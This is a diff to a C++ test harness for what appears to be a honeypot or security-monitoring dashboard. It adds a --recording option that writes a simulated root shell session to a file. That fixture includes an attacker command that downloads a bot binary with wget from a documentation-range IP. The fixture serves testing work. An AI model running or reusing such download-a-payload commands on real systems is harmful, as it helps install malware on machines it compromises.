@@ -77,11 +77,13 @@ int main(int argc, char** argv) {
     int alerts = 0;
     std::string pass = "vantrel-test";
     int history_days = 0;
+    std::string recording; // a shell session's recording under sessions/ by this name
     for (int i = 1; i + 1 < argc; i += 2) {
         const std::string opt = argv[i];
         if (opt == "--alerts") alerts = std::atoi(argv[i + 1]);
         else if (opt == "--pass") pass = argv[i + 1];
         else if (opt == "--history-days") history_days = std::atoi(argv[i + 1]);
+        else if (opt == "--recording") recording = argv[i + 1];
     }
 
     char dir_template[] = "/tmp/vantrel-dashboard-XXXXXX";
@@ -104,6 +106,14 @@ int main(int argc, char** argv) {
         vantrel::history::process_index()->wait_idle();
     }
 
+    if (!recording.empty()) {
+        std::filesystem::create_directories(dir / "sessions");
+        std::ofstream cast(dir / "sessions" / recording, std::ios::binary);
+        cast << R"({"version": 2, "width": 80, "height": 24, "timestamp": 1747234800, "env": {"TERM": "xterm"}})" "\n"
+             << R"([0.05, "o", "Linux web01 6.1.0-18-amd64 x86_64\r\n\r\nroot@web01:~# "])" "\n"
+             << R"([0.4, "o", "uname -m; wget http://203.0.113.50/bot.x86"])" "\n"
+             << R"([0.6, "o", "\r\nx86_64\r\n--2024-03-05 10:02:11--  http://203.0.113.50/bot.x86\r\nroot@web01:~# "])" "\n";
+    }
     for (const int port : vantrel::DEFAULT_PORTS) vantrel::shared_state().add_active_port(port);
     for (int i = 1; i <= alerts; ++i) {
         vantrel::AlertRecord a = scripted_alert(i);
